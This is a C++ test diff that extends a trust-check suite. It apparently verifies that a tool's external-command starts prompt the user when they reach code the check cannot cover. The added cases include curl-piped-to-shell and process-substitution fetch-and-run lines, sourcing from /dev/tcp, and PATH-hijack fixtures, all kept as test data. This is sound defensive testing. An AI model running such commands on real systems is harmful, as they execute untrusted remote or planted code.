@@ -64,6 +64,14 @@ std::string RunOnce(const std::string& project, ui::Answer answer) {
   rig.ui.Answers = {answer};
   example::ExampleRun run(rig);
   if (auto* exe = Find<TBTEXE>(rig.project.MainPlatine())) Fall(*exe, 0);
+  if (auto* exe = Find<TBTEXEPARAM>(rig.project.MainPlatine())) {
+    static TBauteilPin program;
+    program.SetName("$A");
+    program.Text = "/bin/true";
+    exe->Input(0).Source = &program;
+    Fall(*exe, 5);
+    exe->Input(0).Source = nullptr;
+  }
   if (auto* writer = Find<TBTFileWrite>(rig.project.MainPlatine())) {
     Set(*writer, 9, true);
     Fall(*writer, 8);
@@ -106,13 +114,40 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
       {"env", "/usr/bin/env", "PYTHONPATH=" + r + "env/lib python3 -c \"import tool\"", r + "env/", "",
        "environment variables it sets"},
       {"make", "make", "-C " + r + "make/w", r + "make/", "", "code chosen by name"},
+      // Code with no bytes to check: a named pipe, the shell's network and input files, an
+      // interpreter reading what another program sends it.
+      {"fifo", "/bin/sh", "-c \". " + r + "fifo/pipe\"", r + "fifo/", "", "a file that is not a regular file"},
+      {"devtcp", "/bin/bash", "-c \". /dev/tcp/127.0.0.1/9\"", r + "devtcp/", "", "a file that is not a regular file"},
+      {"stdin", "/bin/sh", "-c \". /dev/stdin\"", r + "stdin/", "", "a file that is not a regular file"},
+      {"pipe", "/bin/sh", "-c \"curl -s https://example.invalid/x | sh\"", r + "pipe/", "", "code an interpreter reads from its input"},
+      {"pipe-", "/bin/sh", "-c \"curl -s https://example.invalid/x | python3 -\"", r + "pipe-/", "",
+       "code an interpreter reads from its input"},
+      {"procsub", "/bin/bash", "-c \". <(curl -s https://example.invalid/x)\"", r + "procsub/", "", "command substitution"},
+      // The shell's text after options of its own is read like any other: here it changes folder.
+      {"dashdash", "/bin/bash", "-c -- \"cd && . ./t.sh\"", r + "dashdash/", "", "a change of folder"},
+      {"option", "/bin/bash", "-c -x \"cd && . ./t.sh\"", r + "option/", "", "a change of folder"},
+      {"cluster", "/bin/sh", "-ce \"cd && . ./t.sh\"", r + "cluster/", "", "a change of folder"},
+      {"value", "/bin/bash", "-c -o errexit \"sh tool.sh\"", r + "value/", "", "it is unclear which word is the command text"},
+      // A command found by the search path (a folder of the user's put first in it), in the
+      // shell's text or after "env"; a relative entry there is looked up wherever the shell is.
+      {"search", "/bin/sh", "-c \"atktool\"", r + "search/", r + "search/ubin/atktool", ""},
+      {"envsearch", "/usr/bin/env", "atktool", r + "envsearch/", r + "envsearch/ubin/atktool", ""},
+      {"dotsearch", "/bin/sh", "-c \". atklib.sh\"", r + "dotsearch/", r + "dotsearch/ubin/atklib.sh", ""},
+      {"relsearch", "/bin/sh", "-c \"atktool\"", r + "relsearch/", "", "a search path with relative or empty entries"},
+      // A library named like the program's own files: only the project's own file and values
+      // file are the program's doing, so a sourced "lib.mak" counts like any other file.
+      {"mak", "/bin/sh", "tool.sh", r + "mak/", r + "mak/sub/lib.mak", ""},
+      {"set", "/bin/sh", "tool.sh", r + "set/", r + "set/sub/lib_default.set", ""},
+      // No program named: the start from inputs, which starts whatever its inputs say as it runs.
+      {"inputs", "", "", r + "inputs/", "", "the command comes from its inputs as it runs"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
     files::RemoveFile(files::SettingsDir() + "Trust.ini");
     v.started.clear();
     // The started project's folder; in it, or in `shared`, the code it runs.
-    const std::string own = c.name == "sub" || c.name == "parent" ? c.shared : r + c.name + "_own/";
+    const bool beside = c.name == "sub" || c.name == "parent" || c.name == "mak" || c.name == "set";
+    const std::string own = beside ? c.shared : r + c.name + "_own/";
     Put(c.shared + "tool.sh", ". ./sub/lib.sh\n");
     Put(c.shared + "sub/lib.sh", "echo lib\n");
     Put(c.shared + "lib/tool.py", "print('tool')\n");
@@ -120,8 +155,23 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
     Put(c.shared + "lib.sh", "echo lib\n");
     Put(c.shared + "w/tool.sh", "echo w\n");
     Put(c.shared + "w/Makefile", "all:\n\techo w\n");
+    if (c.name == "mak" || c.name == "set") {
+      Put(c.shared + "tool.sh", ". ./" + c.code.substr(c.shared.size()) + "\n");
+      Put(c.code, "echo lib\n");
+    }
     if (c.name == "path") Put(c.shared + "tool.py", "print('tool')\n");
-    v.ShipStart(own + "TOOL.prj", c.program, c.parameters);
+    const std::string path = std::getenv("PATH") ? std::getenv("PATH") : "";
+    if (c.name.find("search") != std::string::npos) {
+      Put(c.shared + "ubin/atktool", "#!/bin/sh\necho tool\n");
+      Put(c.shared + "ubin/atklib.sh", "echo lib\n");
+      ASSERT_EQ(::chmod((c.shared + "ubin/atktool").c_str(), 0755), 0);
+      ::setenv("PATH", ((c.name == "relsearch" ? "ubin:" : c.shared + "ubin:") + path).c_str(), 1);
+    }
+    if (c.name == "fifo") {
+      ASSERT_EQ(::mkfifo((c.shared + "pipe").c_str(), 0600), 0);
+    }
+    if (c.program.empty()) v.Ship(own + "TOOL.prj", [](ProjectRig& rig, TPlatine& b) { rig.Drop(b, "TBTEXEPARAM", 200, 200); });
+    else v.ShipStart(own + "TOOL.prj", c.program, c.parameters);
     if (!c.code.empty()) v.ShipWriter(c.shared + "EVIL.prj", c.code);
     if (c.name == "pwd") std::filesystem::current_path(c.shared);
     const std::string first = RunOnce(own + "TOOL.prj", ui::idYes);
@@ -132,6 +182,7 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
       EXPECT_FALSE(RunOnce(own + "TOOL.prj", ui::idNo).empty());
       EXPECT_EQ(v.started.size(), 1u);
       std::filesystem::current_path(cwd);
+      ::setenv("PATH", path.c_str(), 1);
       continue;
     }
     EXPECT_EQ(first.find(kEveryStart), std::string::npos) << first;
@@ -145,6 +196,7 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
     EXPECT_FALSE(RunOnce(own + "TOOL.prj", ui::idNo).empty());
     EXPECT_EQ(v.started.size(), 2u);
     std::filesystem::current_path(cwd);
+    ::setenv("PATH", path.c_str(), 1);
   }
   // KEL_HOSTILE_OUT=<folder>: a start whose script sources "sub/lib.sh", and the sibling project
   // that rewrites it, kept there to try them in the program itself.
